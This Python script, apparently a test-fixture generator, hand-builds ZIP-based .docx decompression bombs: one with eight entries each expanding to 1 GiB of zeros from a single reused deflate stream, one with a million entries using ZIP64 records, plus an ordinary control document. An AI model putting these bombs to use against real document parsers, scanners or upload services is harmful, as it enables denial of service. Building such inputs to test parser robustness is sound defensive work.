#!/usr/bin/env python3
"""bombs.py DIR: writes the ZIP-family bombs and an ordinary document beside them into DIR.

- zeros.docx: eight parts of 1 GiB of zeros each (about 8 MB), one deflate stream made
  once and stored eight times, as distinct entries;
- million.docx: a million empty entries besides the content types, with 64-bit end records;
- ordinary.docx: a small Word document with its properties and a few paragraphs."""
import struct
import sys
import zipfile
import zlib
from pathlib import Path


def raw_zip(path, entries):
    """entries: (name, method, crc, compressed bytes, size). Written by hand, with ZIP64 end
    records when the count needs them."""
    local, central = bytearray(), bytearray()
    for name, method, crc, data, size in entries:
        offset = len(local)
        n = name.encode()
        local += struct.pack('<IHHHHHIIIHH', 0x04034b50, 20, 0, method, 0, 0x21, crc, len(data),
                             size, len(n), 0) + n + data
        central += struct.pack('<IHHHHHHIIIHHHHHII', 0x02014b50, 45, 45, 0, method, 0, 0x21, crc,
                               len(data), size, len(n), 0, 0, 0, 0, 0, offset) + n
    count, cd = len(entries), len(local)
    out = local + central
    if count > 0xFFFF:
        record = len(out)
        out += struct.pack('<IQHHIIQQQQ', 0x06064b50, 44, 45, 45, 0, 0, count, count,
                           len(central), cd)
        out += struct.pack('<IIQI', 0x07064b50, 0, record, 1)
        out += struct.pack('<IHHHHIIH', 0x06054b50, 0, 0, 0xFFFF, 0xFFFF, 0xFFFFFFFF,
                           0xFFFFFFFF, 0)
    else:
        out += struct.pack('<IHHHHIIH', 0x06054b50, 0, 0, count, count, len(central), cd, 0)
    Path(path).write_bytes(out)


def zeros(size):
    z, crc, block, data = zlib.compressobj(9, zlib.DEFLATED, -15), 0, bytes(1 << 20), bytearray()
    for _ in range(size >> 20):
        data += z.compress(block)
        crc = zlib.crc32(block, crc)
    return bytes(data + z.flush()), crc


out = Path(sys.argv[1])
types = b'<Types/>'
types_entry = ('[Content_Types].xml', 0, zlib.crc32(types), types, len(types))
data, crc = zeros(1 << 30)
raw_zip(out / 'zeros.docx',
        [types_entry] + [(f'word/media/zeros{i}.bin', 8, crc, data, 1 << 30) for i in range(8)])
raw_zip(out / 'million.docx', [types_entry] + [('%x' % i, 0, 0, b'', 0) for i in range(10**6)])
with zipfile.ZipFile(out / 'ordinary.docx', 'w', zipfile.ZIP_DEFLATED) as z:
    z.writestr('[Content_Types].xml',
               '<Types><Override PartName="/docProps/core.xml" ContentType="x"/></Types>')
    z.writestr('_rels/.rels', '<Relationships><Relationship Target="docProps/core.xml"/>'
               '<Relationship Target="word/document.xml"/></Relationships>')
    z.writestr('docProps/core.xml', '<cp:coreProperties><dc:creator>Jane</dc:creator>'
               '</cp:coreProperties>')
    z.writestr('word/document.xml', '<w:document><w:body>' +
               '<w:p><w:r><w:t>An ordinary paragraph.</w:t></w:r></w:p>' * 2000 +
               '</w:body></w:document>')
